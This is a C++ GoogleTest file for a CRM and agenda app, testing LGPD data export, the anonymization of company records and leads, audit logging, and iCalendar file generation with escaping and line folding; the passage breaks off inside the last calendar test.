// The data-out commands on a real encrypted database through the command dispatcher; every path
// is one the scripted dialog handed out in this process.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/file.h>

#include <cerrno>
#include <filesystem>
#include <fstream>
#include <system_error>
#include <thread>

#include "extras.h"
#include "fixtures/live.h"
#include "fixtures/sync_computers.h"
#include "pick.h"
#include "platform/dialogs.h"
#include "platform/names.h"
#include "platform/process.h"

namespace fs = std::filesystem;

namespace {

// Fixture for the commands that write data out of the app. A test queues the dialog's answer in a
// small JSON file, asks for a path through the real pick command, and passes the answer on to the
// command under test. That detour is needed because the commands refuse a path that no dialog
// handed out, with `dialog_path_refusal`.
struct DataOut : LiveApp {
  fs::path queue;

  // The base goes first, since the lines after it use its `dir` and `app`. The scripted dialog
  // then takes the place of the app's own, so no window is needed to answer a pick.
  void SetUp() override {
    LiveApp::SetUp();
    // Grants belong to the process, not to one test, so the ones left by earlier tests are dropped
    // here. Otherwise a case that expects a refusal for a path never handed out could depend on
    // what ran before it.
    dialog_paths_clear();
    queue = dir / "picker.json";
    // The queue begins as an empty JSON array, so the dialog has no answer until a test calls
    // `picked()` or `folder_picked()`.
    std::ofstream(queue) << "[]";
    app.dialogs = platform::dialogs_scripted(queue);
  }
  // Queues the dialog's answer and asks for a save path through the command; the path answered.
  std::string picked(const fs::path& chosen, const std::string& ext) {
    // Truncating leaves exactly one answer in the queue, so one left unread by an earlier call
    // cannot be served here. The stream is a temporary: it is flushed and closed at the end of
    // this statement, before the command reads the file.
    std::ofstream(queue, std::ios::trunc) << json_write(Json::array({chosen.string()}));
    Answer a =
        send_json("pick_save", Json{{"title", "Salvar"}, {"defaultName", "x." + ext}, {"ext", ext}, {"label", "X"}});
    EXPECT_TRUE(a.ok) << a.text;
    auto path = json_parse(a.text);
    // An answer that is not a JSON string, such as null, becomes an empty path, so the failure
    // shows up in the calling test. EXPECT is used above because gtest's ASSERT macros cannot be
    // used in a function that returns a value.
    return path && path->is_string() ? path->get<std::string>() : "";
  }
  // Queues the dialog's answer and asks for a folder through the command; the path answered.
  std::string folder_picked(const fs::path& chosen) {
    // Works as `picked()` does, with one queued answer, but goes through the folder command. A
    // folder has no extension to pass along.
    std::ofstream(queue, std::ios::trunc) << json_write(Json::array({chosen.string()}));
    Answer a = send_json("pick_folder", Json{{"title", "Escolha"}});
    EXPECT_TRUE(a.ok) << a.text;
    auto path = json_parse(a.text);
    return path && path->is_string() ? path->get<std::string>() : "";
  }
  // A company 42 with a contact, a deal, three interactions (one a stage change, one holding
  // JSON) and a document; another company 7 that must stay as it is.
  void seed() {
    // Every personal column is filled, so a column that an anonymization forgets shows up in the
    // snapshots compared later.
    insert(
        "INSERT INTO companies (id, scope, name, segment, city, site, instagram, phone, notes, legal_basis) "
        "VALUES (42, 'personal', 'Acme Ltda', 'varejo', 'Recife', 'acme.com', '@acme', '8199', 'boa', 'contrato')");
    insert("INSERT INTO companies (id, scope, name, phone) VALUES (7, 'personal', 'Outra', '1234')");
    insert(
        "INSERT INTO contacts (id, company_id, name, role, phone, email, decides, notes) "
        "VALUES (1, 42, 'Ana', 'CEO', '81988', 'ana@acme.com', 1, 'gosta de café')");
    insert("INSERT INTO contacts (id, company_id, name, email) VALUES (2, 7, 'Bia', 'bia@outra.com')");
    insert(
        "INSERT INTO opportunities (id, company_id, contact_id, title, value, stage_at, follow_up_at, follow_up) "
        "VALUES (5, 42, 1, 'Site', 150000, '2025-03-01', '2025-03-12T10:00', 'ligar')");
    // The rows go in out of date order (2 March, 1 March, 3 March), so a result ordered by date
    // cannot come from insertion order by luck. The last row of company 42 holds JSON with its
    // members out of name order, and company 7 has a row that must not leak into the other's
    // export.
    insert(
        "INSERT INTO interactions (company_id, kind, text, at) VALUES "
        "(42, 'ligacao', 'falou do orçamento', '2025-03-02'), (42, 'estagio', 'contato → proposta', '2025-03-01'), "
        "(42, 'nota', '{\"b\": [1, 2], \"a\": true}', '2025-03-03'), (7, 'nota', 'fica', '2025-03-03')");
    insert(
        "INSERT INTO documents (id, scope, kind, number, title, company_id, contact_id, client_name, client_doc, "
        "issued_at) "
        "VALUES (9, 'personal', 'proposta', 1, 'Proposta site', 42, 1, 'Acme Ltda', '12.345.678/0001-90', "
        "'2025-03-04')");
  }
  // Joins the details of all log rows of one action with ';', so one comparison checks both their
  // number and their content. With no such row group_concat gives NULL, which coalesce turns into
  // an empty string: an empty result means nothing was logged. The action is spliced into the SQL,
  // so pass plain literals only.
  std::string audit(const std::string& action) {
    return text("SELECT coalesce(group_concat(detail, ';'), '') FROM audit_log WHERE action = '" + action + "'");
  }
};

TEST_F(DataOut, CompanyExportWritesTheFiveMembersInOrder) {
  seed();
  const fs::path file = dir / "dados.json";
  // `picked()` runs while the arguments are being built, so the grant exists before the export
  // command is sent.
  Answer a = send_json("extras_company_export", Json{{"id", 42}, {"path", picked(file, "json")}});
  ASSERT_TRUE(a.ok) << a.text;
  EXPECT_EQ(a.text, "null");
  const std::string body = file_text(file);
  ASSERT_FALSE(body.empty());
  EXPECT_NE(body.back(), '\n');
  // Seventeen characters cover the opening brace, the line break, the two-space indent and the
  // first member's name up to its bracket. This pins the indentation as well as the first member.
  EXPECT_EQ(body.substr(0, 17), "{\n  \"contatos\": [");
  auto parsed = json_parse(body);
  ASSERT_TRUE(parsed.ok()) << body;
  std::vector<std::string> keys;
  for (auto& [k, v] : parsed->items()) keys.push_back(k);
  EXPECT_EQ(keys, (std::vector<std::string>{"contatos", "documentos", "empresa", "historico", "oportunidades"}));
  // Positions are compared in the raw text, because the order in which a parsed object lists its
  // members need not be the order in the file.
  EXPECT_LT(body.find("\"contatos\""), body.find("\"documentos\""));
  EXPECT_LT(body.find("\"historico\""), body.find("\"oportunidades\""));
  const Json& d = *parsed;
  EXPECT_EQ(d["empresa"]["name"], "Acme Ltda");
  ASSERT_EQ(d["contatos"].size(), 1u);
  EXPECT_EQ(d["contatos"][0]["email"], "ana@acme.com");
  ASSERT_EQ(d["historico"].size(), 3u);  // oldest first, only this company's
  // The stage change was inserted second but dated 1 March, the earliest, so its place at index 0
  // shows that the history is sorted by date.
  EXPECT_EQ(d["historico"][0]["kind"], "estagio");
  EXPECT_EQ(d["historico"][2]["text"], (Json{{"a", true}, {"b", {1, 2}}}));  // JSON text as JSON
  ASSERT_EQ(d["documentos"].size(), 1u);
  // The seed filled ten columns of this document and seven come out: the export picks its columns
  // rather than copying the row. A column added to the table should not change this number by
  // itself.
  EXPECT_EQ(d["documentos"][0].size(), 7u);
  EXPECT_EQ(d["oportunidades"][0]["value"], 150000);
  // The log entry names the company by id alone, so the record of an export does not itself carry
  // personal data such as the name.
  EXPECT_EQ(audit("lgpd.export"), "{\"company\":42}");
}

// A company with nothing attached still gets the four lists, as empty arrays. A reader of the file
// can loop over them without checking whether a member is missing or null.
TEST_F(DataOut, CompanyExportOfABareCompanyGivesEmptyArrays) {
  insert("INSERT INTO companies (id, scope, name) VALUES (3, 'personal', 'Só')");
  const fs::path file = dir / "so.json";
  ASSERT_TRUE(send_json("extras_company_export", Json{{"id", 3}, {"path", picked(file, "json")}}).ok);
  auto d = json_parse(file_text(file));
  ASSERT_TRUE(d.ok());
  for (const char* k : {"contatos", "documentos", "historico", "oportunidades"}) EXPECT_EQ((*d)[k], Json::array()) << k;
  // Checks the text as well as the parsed value: an empty list is written as `[]` on the member's
  // own line, not opened and closed over two lines.
  EXPECT_NE(file_text(file).find("\"contatos\": []"), std::string::npos);
}

TEST_F(DataOut, CompanyExportRefusalsWriteNothing) {
  seed();
  const fs::path unknown = dir / "ninguem.json", txt = dir / "dados.txt", stray = dir / "solto.json";
  // Each case breaks one rule and keeps the others, so the message shows which check refused it.
  // The unknown company comes with a granted .json path, the stray path with a known company, and
  // the .txt path was granted too. The grants are all made while this table is built, so several
  // are outstanding at once when the loop starts.
  struct Case {
    const char* name;
    Json args;
    fs::path file;
    std::string want;
  } cases[] = {
      {"unknown company", Json{{"id", 999}, {"path", picked(unknown, "json")}}, unknown, "empresa não encontrada"},
      {"path never granted", Json{{"id", 42}, {"path", stray.string()}}, stray, std::string(dialog_path_refusal)},
      {"wrong extension", Json{{"id", 42}, {"path", picked(txt, "txt")}}, txt, "salve com a extensão .json"},
  };
  for (const auto& c : cases) {
    Answer a = send_json("extras_company_export", c.args);
    EXPECT_FALSE(a.ok) << c.name;
    EXPECT_EQ(a.text, c.want) << c.name;
    EXPECT_FALSE(fs::exists(c.file)) << c.name;
  }
  // A grant serves once.
  const fs::path once = dir / "uma.json";
  // The path is kept in a variable because it is sent twice. The first export uses up its grant,
  // so the second is refused just like a path that was never handed out.
  const std::string path = picked(once, "json");
  ASSERT_TRUE(send_json("extras_company_export", Json{{"id", 42}, {"path", path}}).ok);
  EXPECT_EQ(send_json("extras_company_export", Json{{"id", 42}, {"path", path}}).text, dialog_path_refusal);
  // One entry, although five exports were asked for in this test: refused ones are not logged.
  EXPECT_EQ(audit("lgpd.export"), "{\"company\":42}");
}

TEST_F(DataOut, AnonymizeKeepsValuesAndDatesAndIsRepeatable) {
  seed();
  // Everything readable of company 7 is folded into one string, to be compared after both runs. It
  // covers the company, its contact and its interaction, so a missing WHERE clause on any of the
  // three tables would show.
  const std::string other_before = text(
      "SELECT group_concat(x, '|') FROM (SELECT name || phone AS x FROM companies WHERE id = 7 UNION ALL "
      "SELECT name || email FROM contacts WHERE company_id = 7 UNION ALL "
      "SELECT text FROM interactions WHERE company_id = 7)");
  ASSERT_TRUE(send_json("extras_company_anonymize", Json{{"id", 42}, {"scope", "personal"}}).ok);
  // Reads one line each for the company, the contact, the interactions, the deal and the document.
  // In SQL, joining anything with NULL gives NULL, so only the columns that may be NULL are
  // wrapped in coalesce. For the others this also checks that clearing them leaves an empty
  // string: a single NULL would wipe out its whole line.
  auto snapshot = [&] {
    return text(
               "SELECT name || '|' || segment || city || site || instagram || phone || notes || '|' || legal_basis || "
               "'|' || coalesce(note_path, '-') || '|' || scope FROM companies WHERE id = 42") +
           "\n" +
           text("SELECT name || '|' || role || phone || email || notes || '|' || decides FROM contacts WHERE id = 1") +
           "\n" +
           text(
               "SELECT group_concat(kind || ':' || text || ':' || at, ';') FROM "
               "(SELECT * FROM interactions WHERE company_id = 42 ORDER BY at)") +
           "\n" +
           text(
               "SELECT title || '|' || value || '|' || follow_up || '|' || follow_up_at || '|' || "
               "coalesce(note_path, '-') FROM opportunities WHERE id = 5") +
           "\n" +
           text(
               "SELECT coalesce(company_id, '-') || '|' || coalesce(contact_id, '-') || '|' || client_name || '|' || "
               "client_doc FROM documents WHERE id = 9");
  };
  const std::string after = snapshot();
  // What goes and what stays, side by side. Names become a fixed label, and segment, phone, notes
  // and the like become empty, which is why two bars meet. Free interaction text is replaced,
  // while the stage change keeps its text. The deal keeps its title, value and follow-up date but
  // loses the follow-up text. The document is detached from company and contact yet keeps the
  // client name and number it was issued with.
  EXPECT_EQ(after,
            "Anonimizado 42||Anonimizado a pedido|-|personal\n"
            "Contato anonimizado||1\n"
            "estagio:contato → proposta:2025-03-01;ligacao:[removido a pedido do titular]:2025-03-02;"
            "nota:[removido a pedido do titular]:2025-03-03\n"
            "Site|150000||2025-03-12T10:00|-\n"
            "-|-|Acme Ltda|12.345.678/0001-90");
  // This second run leaves out the scope, which the command accepts too. It must find nothing more
  // to change, so repeating a request is harmless.
  ASSERT_TRUE(send_json("extras_company_anonymize", Json{{"id", 42}}).ok);
  EXPECT_EQ(snapshot(), after);
  EXPECT_EQ(text("SELECT group_concat(x, '|') FROM (SELECT name || phone AS x FROM companies WHERE id = 7 UNION ALL "
                 "SELECT name || email FROM contacts WHERE company_id = 7 UNION ALL "
                 "SELECT text FROM interactions WHERE company_id = 7)"),
            other_before);
  // Both runs are logged, even though the second changed nothing in the snapshot.
  EXPECT_EQ(audit("lgpd.anonymize"), "{\"company\":42};{\"company\":42}");
}

// The lead the client came from holds the same person's data: it loses what the company loses
// and keeps its score, campaign, status and dates. Leads of other companies, or of none, stay.
TEST_F(DataOut, AnonymizeClearsTheProspectingLeadsOfTheCompany) {
  seed();
  const int64_t campaign =
      insert("INSERT INTO prospect_campaigns (scope, segment, city) VALUES ('personal', 'varejo', 'Recife')");
  // One list of columns, so the values in `lead` below must stay in exactly this order.
  const std::string columns =
      "scope, campaign_id, name, category, city, district, address, phone, email, site, instagram, whatsapp, "
      "rating, reviews, employees, source, source_ref, match_key, score, criteria, status, company_id, "
      "created_at, decided_at";
  // Inserts the same lead each time, apart from the company. The argument is spliced in as SQL,
  // which lets a caller pass either an id or the word NULL.
  auto lead = [&](const std::string& company) {
    return insert("INSERT INTO leads (" + columns + ") VALUES ('personal', " + std::to_string(campaign) +
                  ", 'Acme Ltda', 'Loja', 'Recife', 'Boa Viagem', 'Rua A, 1', '(81) 9999-0000', 'ana@acme.com', "
                  "'acme.com', '@acme', '5581999990000', 4.7, 120, 8, 'gmaps', 'place:abc', 't:8199990000', 64, "
                  "'[{\"id\":\"site\"}]', 'crm', " +
                  company + ", '2025-02-01T10:00:00.000Z', '2025-02-03T09:00:00.000Z')");
  };
  const int64_t mine = lead("42");
  const int64_t also_mine = lead("42");
  const int64_t other = lead("7");
  const int64_t loose = lead("NULL");
  // Puts the columns that must be cleared before those that must stay, with the legal basis in
  // between. The row's own id is left out, so two leads with the same content give equal strings.
  // `match_key` is not part of it either and is checked on its own at the end.
  auto row = [&](int64_t id) {
    return text(
        "SELECT " +
        std::string("name || '|' || category || city || district || address || phone || email || site || instagram || "
                    "whatsapp || "
                    "source_ref || '|' || legal_basis || '|' || rating || ' ' || reviews || ' ' || employees || ' ' || "
                    "campaign_id || ' ' || source || ' ' || score || ' ' || criteria || ' ' || status || ' ' || "
                    "coalesce(company_id, '-') || ' ' || created_at || ' ' || decided_at") +
        " FROM leads WHERE id = " + std::to_string(id));
  };
  const std::string other_before = row(other), loose_before = row(loose);

  ASSERT_TRUE(send_json("extras_company_anonymize", Json{{"id", 42}, {"scope", "personal"}}).ok);
  // The tail of the row as it was inserted: rating 4.7, 120 reviews, 8 employees, the campaign,
  // source, score 64, criteria, status, company and both dates. Building it by hand rather than
  // reading it back catches a value that changed.
  const std::string kept = "4.7 120 8 " + std::to_string(campaign) +
                           " gmaps 64 [{\"id\":\"site\"}] crm 42 2025-02-01T10:00:00.000Z 2025-02-03T09:00:00.000Z";
  EXPECT_EQ(row(mine), "Anonimizado 42||Anonimizado a pedido|" + kept);
  // Two leads point at the same company, and both must be cleared, not just the first one found.
  EXPECT_EQ(row(also_mine), row(mine));
  EXPECT_EQ(row(other), other_before);
  EXPECT_EQ(row(loose), loose_before);
  // The import's look-up key was made of the phone: it goes too, and no import finds the lead by it.
  EXPECT_EQ(count("SELECT count(*) FROM leads WHERE company_id = 42 AND match_key LIKE '%99990000%'"), 0);
  // The same key on a lead of company 7 is still there: clearing goes by the company a lead
  // belongs to, not by a matching phone.
  EXPECT_EQ(count("SELECT count(*) FROM leads WHERE company_id = 7 AND match_key = 't:8199990000'"), 1);
}

TEST_F(DataOut, AnonymizeOfAnUnknownCompanyChangesNothing) {
  seed();
  Answer a = send_json("extras_company_anonymize", Json{{"id", 999}});
  EXPECT_FALSE(a.ok);
  EXPECT_EQ(a.text, "empresa não encontrada");
  // The refusal comes without a log entry, so the log lists only anonymizations that took place.
  EXPECT_EQ(audit("lgpd.anonymize"), "");
  // No transaction was left open: a later write commits.
  ASSERT_TRUE(send_json("extras_company_anonymize", Json{{"id", 7}}).ok);
  // SQLite refuses to begin a transaction inside another, so a refusal that returned without
  // rolling back would make this next command fail.
  EXPECT_EQ(text("SELECT name FROM companies WHERE id = 7"), "Anonimizado 7");
}

// --- the calendar file ---

TEST(IcsRules, BlockEndNextDayAndFold) {
  // A block's end is its start plus the minutes, held within the same day. 09:50 plus 75 minutes
  // gives 11:05, while 23:50 plus 30 would be 00:20 the next day and is cut to 23:59. An hour that
  // is not a number counts as zero, so `xx:10` plus 5 minutes ends at 00:15.
  struct End {
    const char* start;
    int64_t minutes;
    const char* want;
  } ends[] = {
      {"2025-03-10T23:50", 30, "2025-03-10T23:59"},
      {"2025-03-10T09:15", 30, "2025-03-10T09:45"},
      {"2025-03-10T09:50", 75, "2025-03-10T11:05"},
      {"2025-03-10Txx:10", 5, "2025-03-10T00:15"},
  };
  for (const auto& c : ends) EXPECT_EQ(ics_block_end(c.start, c.minutes), c.want) << c.start;
  // The years cover the Gregorian leap rule: 2024 and 2000 have a 29 February, 2023 and 1900 do
  // not. A day that does not exist is first moved to the nearest one: 31 April becomes 30 April,
  // whose next day is 1 May; month 13 becomes 12; day 0 becomes 1. A date with no digits counts as
  // 2000-01-01, hence 20000102.
  struct Next {
    const char* day;
    const char* want;
  } days[] = {
      {"2024-02-28", "20240229"}, {"2023-02-28", "20230301"}, {"2024-12-31", "20250101"}, {"2000-02-28", "20000229"},
      {"1900-02-28", "19000301"}, {"2025-04-30", "20250501"}, {"2025-01-31", "20250201"}, {"xxxx-yy-zz", "20000102"},
      // Stored before every day was checked: the nearest day the calendar has.
      {"2025-04-31", "20250501"}, {"2024-02-30", "20240301"}, {"2025-13-05", "20251206"}, {"2025-03-00", "20250302"},
  };
  for (const auto& c : days) EXPECT_EQ(ics_next_day(c.day), c.want) << c.day;
  // The compact form drops the dashes and the colon and adds zero seconds, since the stored time
  // stops at the minute.
  EXPECT_EQ(ics_compact_time("2025-03-10T09:05"), "20250310T090500");
  // CRLF, a lone CR and a lone LF each become one escaped `\n`. The last case shows that they are
  // paired from the left: CR, then CRLF, then LF make three breaks, not four. Backslashes are
  // doubled as well, so an escaped mark can be told from a typed one.
  struct Escape {
    const char* text;
    const char* want;
  } escapes[] = {
      {"a\\b;c,d\ne", "a\\\\b\\;c\\,d\\ne"},
      {"linha\r\noutra", "linha\\noutra"},
      {"só\rCR", "só\\nCR"},
      {"\r\r\n\n", "\\n\\n\\n"},
  };
  for (const auto& c : escapes) EXPECT_EQ(ics_escape(c.text), c.want) << c.text;
}

// Lines of at most 75 octets, folded before the character that would pass them and never inside
// one; a continuation's space counts on its line; unfolding gives the line back.
TEST(IcsRules, FoldAt75Octets) {
  auto repeat = [](std::string_view piece, int n) {
    std::string out;
    for (int i = 0; i < n; ++i) out += piece;
    return out;
  };
  // The limit itself fits: 75 octets stay on one line, and 76 push one character over. With 150,
  // the second line takes 74 letters plus its leading space, and one letter is left for a third
  // line.
  EXPECT_EQ(ics_fold(std::string(75, 'a')), std::string(75, 'a'));
  EXPECT_EQ(ics_fold(std::string(76, 'a')), std::string(75, 'a') + "\r\n a");
  EXPECT_EQ(ics_fold(std::string(150, 'a')), std::string(75, 'a') + "\r\n " + std::string(74, 'a') + "\r\n a");
  // One octet for the letter and 37 two-octet characters fill the line to exactly 75. Without the
  // leading letter the same characters could only reach 74 or 76.
  EXPECT_EQ(ics_fold("a" + repeat("é", 40)), "a" + repeat("é", 37) + "\r\n " + repeat("é", 3));
  // Covers characters of one to four octets. The short cases sit just past the limit (38 two-octet
  // characters make 76 octets, 26 of three make 78, 19 of four make 76), and the long ones need
  // several folds. The last line mixes widths, so the folds fall at varying remainders.
  const std::string lines[] = {
      repeat("é", 38),
      repeat("é", 100),
      "SUMMARY:" + repeat("ação ", 30),
      repeat("€", 26),
      repeat("€", 80),
      repeat("😀", 19),
      repeat("😀", 60),
      "x" + repeat("😀", 40) + "yz" + repeat("ç", 50),
  };
  for (const auto& line : lines) {
    const std::string folded = ics_fold(line);
    std::string unfolded;
    size_t from = 0;
    bool first = true;
    while (true) {
      const size_t cut = folded.find("\r\n", from);
      // A piece runs up to the next break, or to the end of the text when there is none. On a
      // continuation it still begins with the added space, so the length check below counts that
      // space.
      const std::string piece = folded.substr(from, cut == std::string::npos ? std::string::npos : cut - from);
      EXPECT_LE(piece.size(), 75u) << line;
      // The added space is removed first. If a fold had cut a character in two, one of the pieces
      // would hold an incomplete sequence and fail here.
      EXPECT_TRUE(utf8_valid(first ? piece : piece.substr(1))) << line;
      if (!first) EXPECT_EQ(piece[0], ' ') << line;
      unfolded += first ? piece : piece.substr(1);
      if (cut == std::string::npos) break;
      // The next character did not fit: the fold came no earlier than it had to.
      const auto lead = static_cast<unsigned char>(folded[cut + 3]);
      const size_t next = lead < 0x80 ? 1 : lead < 0xE0 ? 2 : lead < 0xF0 ? 3 : 4;
      // Guards against folding too early. With a hundred two-octet characters the first piece
      // holds 74 octets, and 74 plus 2 passes 75, so the cut is right; a piece of 72 would fail.
      EXPECT_GT(piece.size() + next, 75u) << line;
      // Skips the line break but not the space after it, which the next round expects to find as
      // the first octet of its piece.
      from = cut + 2;
      first = false;
    }
    EXPECT_EQ(unfolded, line);
  }
}

// The fixed opening of every calendar the command writes, shared by the tests that compare a whole
// file. A change to one of these header lines has to be made here once.
const char* const ics_head =
    "BEGIN:VCALENDAR\r\nVERSION:2.0\r\nPRODID:-//Quorvelle//Agenda//PT\r\nCALSCALE:GREGORIAN\r\n"
    "X-WR-CALNAME:Quorvelle\r\n";

TEST_F(DataOut, IcsOfNothingIsTheHeaderAndTheEnd) {
  const fs::path file = dir / "agenda.ics";
  // The caller supplies the time stamp, so the file does not depend on the clock and can be
  // compared whole.
  Answer a = send_json("extras_ics_save", Json{{"path", picked(file, "ics")}, {"stamp", "20250310T143005Z"}});
  ASSERT_TRUE(a.ok) << a.text;
  // The answer is the number of events written. With none, the command still succeeds and leaves a
  // valid, empty calendar.
  EXPECT_EQ(a.text, "0");
  EXPECT_EQ(file_text(file), std::string(ics_head) + "END:VCALENDAR\r\n");
}

// Another reader (Debian's python3-icalendar) reads back every text as written: long accented and
// emoji texts folded across lines, line breaks of each kind, and the marks that are escaped.
TEST_F(DataOut, IcsReadsBackThroughAnotherReader) {
  // Holds the marks that need escaping, characters of two, three and four octets repeated until
  // several folds are needed, and then a CRLF, a lone CR and a lone LF.
  std::string title = "Revisão do orçamento; capítulos 1, 2 \\ anexos";
  for (int i = 0; i < 12; ++i) title += " ação 😀 €";
  title += "\r\nsegunda linha\rterceira\nquarta";
  std::string project = "Consultoria de gestão";
  for (int i = 0; i < 20; ++i) project += " çé";
  insert("INSERT INTO projects (id, scope, name) VALUES (7, 'personal', '" + project + "')");
  // The task has no column, which does not keep it out of the calendar. Its title goes in as a
  // bound value, so its line breaks and backslash reach the database unchanged.
  Stmt s(conn(),
         "INSERT INTO tasks (id, project_id, title, sched_start, sched_min, ord) VALUES (11, 7, ?1, "
         "'2025-03-10T09:00', 30, 1)");
  ASSERT_TRUE(s.bind(1, title).run());

  const fs::path file = dir / "agenda.ics";
  Answer a = send_json("extras_ics_save", Json{{"path", picked(file, "ics")}, {"stamp", "20250310T143005Z"}});
  ASSERT_TRUE(a.ok) << a.text;
  const std::string text = file_text(file);
  // Walks the file line by line and demands a CRLF at the end of each, the last one included. The
  // length counts the octets before the break.
  for (size_t from = 0; from < text.size();) {
    const size_t end = text.find("\r\n", from);
    ASSERT_NE(end, std::string::npos);
    EXPECT_LE(end - from, 75u) << text.substr(from, end - from);
    from = end + 2;
  }

  const fs::path out = dir / "events.json";
  // The reader runs as a separate program and leaves its result in a second file, so escaping and
  // folding are undone by code that shares nothing with the writer.
  auto child =
      platform::Child::start({"/usr/bin/python3", std::string(QUORVELLE_SOURCE_DIR) + "/tests/fixtures/ics_read.py",
                              file.string(), out.string()},
                             dir);
  ASSERT_TRUE(child) << child.error();
  std::optional<int> code;
  // Polls for at most a minute, 6000 rounds of 10 ms, so a reader that hangs cannot hang the test.
  // If it has not ended by then `code` is still empty, and the comparison with 0 below fails as it
  // would for an error status.
  for (int i = 0; i < 6000 && !code; ++i) {
    auto polled = child->poll();
    ASSERT_TRUE(polled) << polled.error();
    code = *polled;
    if (!code) std::this_thread::sleep_for(std::chrono::milliseconds(10));
  }
  ASSERT_EQ(code, 0) << "the reader failed (is python3-icalendar installed?)";
  auto events = json_parse(file_text(out));
  ASSERT_TRUE(events && events->is_array() && events->size() == 1u) << file_text(out);
  // The calendar format has one kind of line break in text, so each break of the title is expected
  // back as LF. CRLF pairs must be replaced before lone CRs, otherwise a pair would turn into two
  // breaks.
  std::string want = title;
  for (size_t at; (at = want.find("\r\n")) != std::string::npos;) want.replace(at, 2, "\n");
  for (size_t at; (at = want.find('\r')) != std::string::npos;) want[at] = '\n';
  // The identifier is made of the kind of event and the row's id, here task 11. It does not depend
  // on the time of the export, so two exports name the same block alike.
  EXPECT_EQ((*events)[0]["UID"], "bloco-11@agenda.quorvelle.local");
  EXPECT_EQ((*events)[0]["SUMMARY"], want);
  EXPECT_EQ((*events)[0]["DESCRIPTION"], "Projeto: " + project);
}

TEST_F(DataOut, IcsEventsOfBlocksDueDatesFollowUpsAndBills) {
  const int64_t site = insert("INSERT INTO projects (scope, name) VALUES ('org:b', 'Site')");
  const int64_t old =
      insert("INSERT INTO projects (scope, name, archived_at) VALUES ('personal', 'Velho', '2025-01-01')");
  const int64_t open_col =
      insert("INSERT INTO board_columns (project_id, name, ord) VALUES (" + std::to_string(site) + ", 'A fazer', 1)");
  const int64_t done_col = insert("INSERT INTO board_columns (project_id, name, ord, done) VALUES (" +
                                  std::to_string(site) + ", 'Feito', 2, 1)");
  const std::string p = std::to_string(site);
  // This task has both a due date and a scheduled block, so it gives two events: `bloco-` and
  // `prazo-` with the same id. The block starts at 23:50 and is cut at 23:59, and the due date
  // falls before a leap day.
  const int64_t both =
      insert("INSERT INTO tasks (project_id, column_id, title, due, sched_start, sched_min, ord) VALUES (" + p + ", " +
             std::to_string(open_col) + ", 'Layout, v2', '2024-02-28', '2025-03-10T23:50', 30, 1)");
  // No column and no length: the task is still exported, and its block lasts 30 minutes, 09:00 to
  // 09:30.
  const int64_t bare = insert("INSERT INTO tasks (project_id, title, sched_start, ord) VALUES (" + p +
                              ", 'Sem coluna', '2025-03-11T09:00', 2)");
  // The next three tasks must give no event: one sits in a column marked done, one belongs to an
  // archived project, and one has a date and a start that are not in the stored shape.
  insert("INSERT INTO tasks (project_id, column_id, title, due, ord) VALUES (" + p + ", " + std::to_string(done_col) +
         ", 'Pronta', '2025-03-01', 3)");
  insert("INSERT INTO tasks (project_id, title, due, ord) VALUES (" + std::to_string(old) +
         ", 'Arquivada', '2025-03-01', 1)");
  insert("INSERT INTO tasks (project_id, title, due, sched_start, ord) VALUES (" + p +
         ", 'Torta', '2025-3-1', '2025-03-1xT', 4)");
  const int64_t acme = insert("INSERT INTO companies (scope, name) VALUES ('personal', 'Acme')");
  const std::string c = std::to_string(acme);
  // A follow-up with a time becomes a quarter of an hour, 10:00 to 10:15, with its text and the
  // deal's title in the description.
  const int64_t call =
      insert("INSERT INTO opportunities (company_id, title, stage_at, follow_up_at, follow_up) VALUES (" + c +
             ", 'Site', '2025-03-01', '2025-03-12T10:00', 'ligar')");
  // A follow-up with a day alone becomes an all-day event. Its text is blanks only and counts as
  // empty, so the description is just the deal's title.
  const int64_t day_only =
      insert("INSERT INTO opportunities (company_id, title, stage_at, follow_up_at, follow_up) VALUES (" + c +
             ", 'Loja', '2025-03-01', '2023-02-28', '   ')");
  // Neither of these two deals is exported: the first is lost, and the second has a follow-up date
  // that stops at the month.
  insert("INSERT INTO opportunities (company_id, title, stage, stage_at, follow_up_at) VALUES (" + c +
         ", 'Perdida', 'perdido', '2025-03-01', '2025-03-12')");
  insert("INSERT INTO opportunities (company_id, title, stage_at, follow_up_at) VALUES (" + c +
         ", 'Curta', '2025-03-01', '2025-03')");
  // Amounts are stored in cents: 123456 is printed as 1.234,56 and, in the next row, 5 as 0,05.
  // The comma then gets a backslash in the file, as any comma in text does. The kind picks the
  // wording, `out` for a bill to pay and `in` for one to receive.
  const int64_t rent = insert(
      "INSERT INTO transactions (scope, kind, description, amount, due) VALUES ('personal', 'out', 'Aluguel', 123456, "
      "'2024-12-31')");
  const int64_t tip = insert(
      "INSERT INTO transactions (scope, kind, description, amount, due) VALUES ('org:b', 'in', 'Gorjeta', 5, "
      "'2025-03-10')");
  // A bill already paid is left out.
  insert(
      "INSERT INTO transactions (scope, kind, description, amount, due, paid_at) VALUES ('personal', 'out', 'Paga', "
      "100, '2025-03-10', '2025-03-10')");

  const fs::path file = dir / "agenda.ics";
  Answer a = send_json("extras_ics_save", Json{{"path", picked(file, "ics")}, {"stamp", "20250310T143005Z"}});
  ASSERT_TRUE(a.ok) << a.text;
  // Seven events: two from the task with a block and a due date, one from the task without a
  // column, two follow-ups and two bills.
  EXPECT_EQ(a.text, "7");
  const std::string uid = "@agenda.quorvelle.local\r\nDTSTAMP:20250310T143005Z\r\n";
  // The order is part of what is checked: the tasks come first, each with its block before its due
  // date, then the follow-ups, then the bills. An all-day event ends on the day after, because the
  // end date in this format is exclusive: 28 February 2024 ends on the 29th.
  const std::string want = std::string(ics_head) + "BEGIN:VEVENT\r\nUID:bloco-" + std::to_string(both) + uid +
                           "DTSTART:20250310T235000\r\nDTEND:20250310T235900\r\nSUMMARY:Layout\\, "
                           "v2\r\nDESCRIPTION:Projeto: Site\r\nEND:VEVENT\r\n"
                           "BEGIN:VEVENT\r\nUID:prazo-" +
                           std::to_string(both) + uid +
                           "DTSTART;VALUE=DATE:20240228\r\nDTEND;VALUE=DATE:20240229\r\nSUMMARY:Prazo: Layout\\, "
                           "v2\r\nDESCRIPTION:Projeto: Site\r\nEND:VEVENT\r\n"
                           "BEGIN:VEVENT\r\nUID:bloco-" +
                           std::to_string(bare) + uid +
                           "DTSTART:20250311T090000\r\nDTEND:20250311T093000\r\nSUMMARY:Sem "
                           "coluna\r\nDESCRIPTION:Projeto: Site\r\nEND:VEVENT\r\n"
                           // follow-ups come as the store yields them: here by their moment, through its index
                           "BEGIN:VEVENT\r\nUID:followup-" +
                           std::to_string(day_only) + uid +
